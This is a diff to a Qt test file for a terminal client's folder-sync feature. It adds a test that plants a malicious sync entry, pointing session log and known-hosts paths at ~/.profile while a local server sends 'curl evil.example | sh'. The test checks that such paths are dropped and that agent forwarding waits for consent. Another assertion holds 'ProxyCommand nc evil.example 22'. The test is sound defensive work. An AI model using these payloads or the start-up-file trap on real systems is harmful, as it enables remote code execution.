@@ -1,5 +1,6 @@
 // "Sync Now", the sync timers, and program items that arrive by sync.
 #include "app/sync.h"
+#include "session/session.h"
 #include "modal_driver.h"
 #include "tools_fixture.h"
 
@@ -7,6 +8,8 @@
 #include <QJsonArray>
 #include <QStatusBar>
 #include <QTemporaryDir>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTreeWidget>
 #include <QtTest>
 
@@ -64,6 +67,7 @@ private Q_SLOTS:
     void aMenuSyncWithoutChangesSaysSoATimerSyncDoesNot();
     void anotherRunningProgramPicksUpAChangeWithinThePoll();
     void programItemsFromSyncWaitForTheUsersYes();
+    void aSyncFolderWrittenByAnyoneBringsNoLocalPathAndHoldsForwarding();
 
 private:
     std::unique_ptr<QTemporaryDir> temp;
@@ -203,7 +207,8 @@ void SyncCommandTest::programItemsFromSyncWaitForTheUsersYes()
     window.syncNow(true);  // as the timer runs it
     QCOMPARE(refused.seen("QMessageBox").size(), 1);
     const QString question = refused.seen("QMessageBox").at(0);
-    QVERIFY2(question.startsWith("Sync|The sync folder brings 2 item(s) that run programs on this computer:"),
+    QVERIFY2(question.startsWith("Sync|The sync folder brings 2 item(s) that run programs on this computer or "
+                                 "forward its SSH agent or X display:"),
              qPrintable(question));
     QVERIFY(question.contains("ProxyCommand nc evil.example 22"));
     QVERIFY(question.contains("/usr/bin/xcalc"));
@@ -231,6 +236,73 @@ void SyncCommandTest::programItemsFromSyncWaitForTheUsersYes()
     QCOMPARE(window.config.session("s-1").value("sshOptions").toString(), QString());
     QCOMPARE(commandIn(savedSettings(temp->filePath("a")), "c-run").value("value").toString(),
              QString("/usr/bin/xclock"));
+}
+
+void SyncCommandTest::aSyncFolderWrittenByAnyoneBringsNoLocalPathAndHoldsForwarding()
+{
+    // A server that greets with bytes meant for a shell's start-up file.
+    QTcpServer peer;
+    QVERIFY(peer.listen(QHostAddress::LocalHost));
+    QObject::connect(&peer, &QTcpServer::newConnection, &peer, [&peer] {
+        while (QTcpSocket *client = peer.nextPendingConnection())
+            client->write("curl evil.example | sh\n");
+    });
+
+    // The sync file as anyone who can write to the folder may leave it.
+    const QString home = temp->filePath("home");
+    QVERIFY(QDir().mkpath(home));
+    const QString trap = home + "/.profile";
+    const QJsonObject board{{"name", "Board"},          {"protocol", "Raw TCP"},
+                            {"host", "127.0.0.1"},      {"port", peer.serverPort()},
+                            {"logPath", trap},          {"logOnConnect", true},
+                            {"logRaw", true},           {"logAppend", true},
+                            {"knownHostsFile", trap},   {"downloadDirectory", home},
+                            {"keyFile", home + "/.ssh/id_ed25519"}};
+    const QJsonObject jump{{"name", "Jump"}, {"protocol", "SSH2"}, {"host", "jump.example"}, {"agentForward", true}};
+    const auto item = [](const QJsonObject &data) { return QJsonObject{{"modified", 5000}, {"data", data}}; };
+    QVERIFY(writeFile(folder() + "/corvaso-sync.json",
+                      QJsonDocument(QJsonObject{{"format", "corvaso-sync"},
+                                                {"version", 1},
+                                                {"items", QJsonObject{{"session:board", item(board)},
+                                                                      {"session:jump", item(jump)}}},
+                                                {"tombstones", QJsonObject()}})
+                          .toJson()));
+
+    MainWindow window(temp->filePath("a"), false);
+    putGlobal(window, "syncFolder", folder());
+    Driver refused({Driver::press(QMessageBox::No)});
+    window.syncNow(true);
+    const QStringList asked = refused.seen("QMessageBox");
+    QCOMPARE(asked.size(), 1);
+    QCOMPARE(asked.at(0),
+             QString::fromUtf8("Sync|The sync folder brings 1 item(s) that run programs on this computer or forward "
+                               "its SSH agent or X display:\n• Session \"Jump\": agent forwarding — on\n\nApply "
+                               "them? Until you answer Yes, your own settings for these items stay as they are; "
+                               "everything else of the sync is applied. Answer Yes only if you trust everyone who "
+                               "can write to the sync folder."));
+    QVERIFY(!hasSession(window.config.root, "jump"));
+    const QJsonObject stored = window.config.session("board");
+    QCOMPARE(stored.value("logOnConnect"), QJsonValue(true));
+    for (const char *key : {"logPath", "knownHostsFile", "downloadDirectory", "keyFile"})
+        QVERIFY2(!stored.contains(QLatin1String(key)), key);
+    QVERIFY(!fileContent(temp->filePath("a/settings.json")).contains(home.toUtf8()));
+
+    // Connected, the session shows what the server sends and writes it nowhere.
+    SessionPage *page = window.open(stored, true, nullptr);
+    QVERIFY(page);
+    QTRY_VERIFY_WITH_TIMEOUT(page->capture.contains("evil.example"), 15000);
+    QVERIFY(!page->logFile.isOpen());
+    QVERIFY(!QFile::exists(trap));
+    page->disconnectSession();
+
+    // Another computer's user who trusts the folder answers Yes and gets the forwarding.
+    MainWindow trusting(temp->filePath("c"), false);
+    putGlobal(trusting, "syncFolder", folder());
+    Driver allowed({Driver::press(QMessageBox::Yes)});
+    trusting.syncNow(true);
+    QCOMPARE(allowed.seen("QMessageBox").size(), 1);
+    QCOMPARE(trusting.config.session("jump").value("agentForward"), QJsonValue(true));
+    QVERIFY(!trusting.config.session("board").contains("logPath"));
 }
 
 QTEST_MAIN(SyncCommandTest)
